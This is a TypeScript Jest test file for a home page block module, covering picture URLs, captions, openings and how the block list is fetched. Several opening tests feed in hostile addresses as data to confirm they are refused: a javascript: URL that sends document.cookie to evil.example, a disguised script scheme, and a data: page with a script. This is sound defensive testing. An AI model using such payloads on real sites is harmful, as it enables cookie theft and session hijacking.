/*
 * Checks what a home page block shows and opens, and how the list of blocks is fetched. The first
 * part feeds plain block objects through tables to the picture, caption and opening functions,
 * which need no setup. The second part runs the request against a stub client that notes each
 * address and answers with a prepared body and status. Together the cases fix one rule: a block or
 * an answer of an unexpected shape gives an empty result instead of an error.
 */
import { blockCaption, blockOpening, blockPicture, type HomeBlock, requestHomeBlocks } from './homeBlocks';

/**
 * Ends in a slash because blockPicture joins the parts with nothing between them.
 */
const RESIZER = 'https://img.example.net/resize/';

const record = { type: 'event', rif: 6, title: 'Aperitivo jazz', image: 's3://home/aperitivo', time: 1717000000 };
const module: HomeBlock = { type: 'module', content: record };
const web: HomeBlock = { type: 'web', title: 'Promo', image: 'home/promo', url: 'https://www.example.com/promo' };

describe('block pictures, captions and openings', () => {
  it.each<[string, HomeBlock, string, string]>([
    ['a module block', module, RESIZER + 'home/aperitivooriginal.jpg/get/600x300.jpg', 'Aperitivo jazz'],
    [
      'a module block whose path holds the marker twice loses only the first',
      { type: 'module', content: { image: 's3://a/s3://b', title: 'X' } },
      RESIZER + 'a/s3://boriginal.jpg/get/600x300.jpg',
      'X',
    ],
    ['a module block without a picture', { type: 'module', content: { title: 'Solo testo' } }, '', 'Solo testo'],
    ['a module block whose content is not a record', { type: 'module', content: 'evento', title: 'T' }, '', ''],
    ['a web block', web, RESIZER + 'home/promo/get/720x500.jpg', 'Promo'],
    ['a web block uses its own title, not a content title', { ...web, content: { title: 'altro' } }, RESIZER + 'home/promo/get/720x500.jpg', 'Promo'],
    ['a block of another type', { type: 'video', title: 'V', image: 'v', content: { title: 'V', image: 's3://v' } }, '', ''],
    ['a block of no type', {}, '', ''],
    // captions read as every platform title does: a number as its text, a record as nothing
    ['a web block whose title is a number', { ...web, title: 2025 }, RESIZER + 'home/promo/get/720x500.jpg', '2025'],
    ['a module block whose title is a record of translations', { type: 'module', content: { title: { it: 'Evento' } } }, '', ''],
  ])('%s', (_name, block, picture, caption) => {
    expect(blockPicture(block, RESIZER)).toBe(picture);
    expect(blockCaption(block)).toBe(caption);
  });

  it.each<[string, HomeBlock, ReturnType<typeof blockOpening>]>([
    [
      'a module block opens the record in its section detail',
      module,
      { force_title: '_blank_', data: record, open: { view: 'detail', id: 1717000000 } },
    ],
    ['a web block opens its page', web, { force_title: '_blank_', data: { type: 'webView', url: 'https://www.example.com/promo' } }],
    ['a web block opens its page without the blanks around it', { ...web, url: ' https://www.example.com/promo ' }, { force_title: '_blank_', data: { type: 'webView', url: 'https://www.example.com/promo' } }],
    ['a web block with a script address opens nothing', { ...web, url: 'javascript:fetch("https://evil.example/?"+document.cookie)' }, null],
    ['a web block with a disguised script address opens nothing', { ...web, url: ' Java\tScript:alert(1)' }, null],
    ['a web block with a data page opens nothing', { ...web, url: 'data:text/html,<script>alert(1)</script>' }, null],
    ['a web block without an address opens nothing', { ...web, url: undefined }, null],
    ['a block of another type opens nothing', { type: 'news', url: 'https://www.example.com/' }, null],
    ['a module block without a record opens nothing', { type: 'module' }, null],
  ])('%s', (_name, block, opening) => {
    // Compared by content, since blockOpening builds a new object on each call. A refused address
    // must give null for the whole opening, not an opening with an empty url.
    expect(blockOpening(block)).toEqual(opening);
  });
});

describe('requestHomeBlocks', () => {
  // The Response is made inside GetReq, because the body of a Response can be read only once.
  // `asked` is filled as calls come in, so a test can read it after the request.
  const answer = (body: string, status = 200) => {
    const asked: string[] = [];
    const client = {
      data_server: 'http://platform.test/',
      GetReq: async (address: string) => {
        asked.push(address);
        return new Response(body, { status });
      },
    };
    return { client, asked };
  };

  it('asks the data server for the app and keeps the list it answers', async () => {
    const { client, asked } = answer(JSON.stringify([module, web]));
    expect(await requestHomeBlocks(client, 'app1')).toEqual([module, web]);
    // Comparing the whole array also proves that one request was made. The address is data_server
    // and the path joined as they are, so the slash at the end of data_server is needed.
    expect(asked).toEqual(['http://platform.test/MenuHome/Get/renderForApp/get/app1']);
  });

  it.each([
    ['an object', JSON.stringify({ not: 'a list' }), 200],
    ['the list under "data"', JSON.stringify({ data: [module] }), 200],
    ['a text that is not JSON', '<html>oops</html>', 200],
    ['null', 'null', 200],
    ['a list with a failure status', JSON.stringify([module]), 500],
  ])('gives no blocks for %s', async (_name, body, status) => {
    // The rows stop at different points. Status 500 is refused before its valid list is read, the
    // HTML makes res.json() reject, and the object, the wrapped list and null parse well but are
    // not arrays.
    const { client } = answer(body, status);
    await expect(requestHomeBlocks(client, 'app1')).resolves.toEqual([]);
  });

  it('gives no blocks when the request fails', async () => {
    // The rejection is awaited inside the try of requestHomeBlocks, so it ends in the same catch
    // as a body that does not parse.
    const client = { data_server: '/', GetReq: () => Promise.reject(new Error('offline')) };
    await expect(requestHomeBlocks(client, 'app1')).resolves.toEqual([]);
  });

  it('keeps elements that are not records as blocks of no type', async () => {
    const { client } = answer(JSON.stringify([module, 7, null]));
    // 7 and null each leave an empty block, so the list keeps its length of 3 and the positions of
    // its neighbours.
    expect(await requestHomeBlocks(client, 'app1')).toEqual([module, {}, {}]);
  });
});
